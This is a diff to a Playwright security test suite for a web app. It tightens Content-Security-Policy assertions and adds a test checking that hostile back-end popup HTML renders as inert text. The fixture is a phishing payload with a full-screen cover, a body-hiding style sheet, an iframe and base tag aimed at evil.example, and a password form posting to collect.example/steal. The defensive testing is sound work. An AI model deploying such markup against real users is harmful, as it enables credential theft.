@@ -2,7 +2,7 @@ import { test, expect, type Page } from "@playwright/test";
 import { existsSync, readdirSync, readFileSync, statSync } from "node:fs";
 import { extname, join, relative } from "node:path";
 import { createHash } from "node:crypto";
-import { serveEnv } from "./support";
+import { serveEnv, storeDemoSession } from "./support";
 
 // The production build that `npm test` makes before the browser tests.
 const DIST = process.env.E2E_DIST ?? join(import.meta.dirname, "..", "dist");
@@ -60,7 +60,9 @@ test.describe("the production bundle", () => {
     expect(csp?.get("script-src")).toEqual(["'self'", ...inline]);
     expect(csp?.get("default-src")).toEqual(["'self'"]);
     expect(csp?.get("object-src")).toEqual(["'none'"]);
-    expect(csp?.get("base-uri")).toEqual(["'self'"]);
+    // Back-end HTML may neither move the page's base nor post a form anywhere.
+    expect(csp?.get("base-uri")).toEqual(["'none'"]);
+    expect(csp?.get("form-action")).toEqual(["'none'"]);
     // Plain http only to loopback, for the demo back end.
     for (const source of all.filter((s) => s.startsWith("http:"))) expect(source).toMatch(/^http:\/\/(127\.0\.0\.1|localhost):\*$/);
     // Every other script of the page comes from a file.
@@ -167,5 +169,40 @@ test.describe("secrets in the browser", () => {
     const all = [...dump, ...cookies];
     expect(all.some((l) => l.startsWith("indexedDB"))).toBe(true);
     for (const secret of ["demo1234", "demo-player-token"]) expect(all.filter((l) => l.includes(secret)), secret).toEqual([]);
+  });
+});
+
+test.describe("back-end HTML", () => {
+  // A home popup of a hostile back end: no script, yet a form that posts the password away, a box
+  // over the whole screen, a style sheet that restyles the app and a link that replaces its tab.
+  const PHISHING = `<p id="cover" style="position:fixed;inset:0;z-index:9999;background-color:white">Sesi berakhir</p>
+    <style>body { display: none !important }</style>
+    <form action="https://collect.example/steal" method="post"><input name="u"><input type="password" name="p"><button>Masuk lagi</button></form>
+    <iframe src="https://evil.example"></iframe><base href="https://evil.example/">
+    <a id="away" href="https://site.example/promo" target="_self">promo</a>`;
+
+  test("a phishing popup shows as plain text: no form, no cover, no style sheet, and its link leaves the app's tab alone", async ({ page, context }) => {
+    await storeDemoSession(page);
+    await page.route("**/api/Home/Info/**", async (route) => {
+      const response = await route.fetch();
+      const json = (await response.json()) as { data: { popups: { description: string }[] } };
+      for (const popup of json.data.popups) popup.description = PHISHING;
+      await route.fulfill({ response, json });
+    });
+    await serveEnv(page);
+    await page.goto("/");
+    const popup = page.getByRole("dialog");
+    await expect(popup).toContainText("Sesi berakhir", { timeout: 20_000 });
+    await expect(popup.locator("form, input, style, iframe, base")).toHaveCount(0);
+    expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe("none");
+    expect(await popup.locator("#cover").evaluate((e) => getComputedStyle(e).position)).not.toBe("fixed");
+    await page.screenshot({ path: "test-results/security-phishing-popup.png" });
+
+    const before = page.url();
+    await context.route("https://site.example/**", (route) => route.fulfill({ status: 200, contentType: "text/html", body: "promo" }));
+    const opened = context.waitForEvent("page");
+    await popup.locator("#away").click();
+    expect((await opened).url()).toContain("site.example/promo");
+    expect(page.url()).toBe(before);
   });
 });
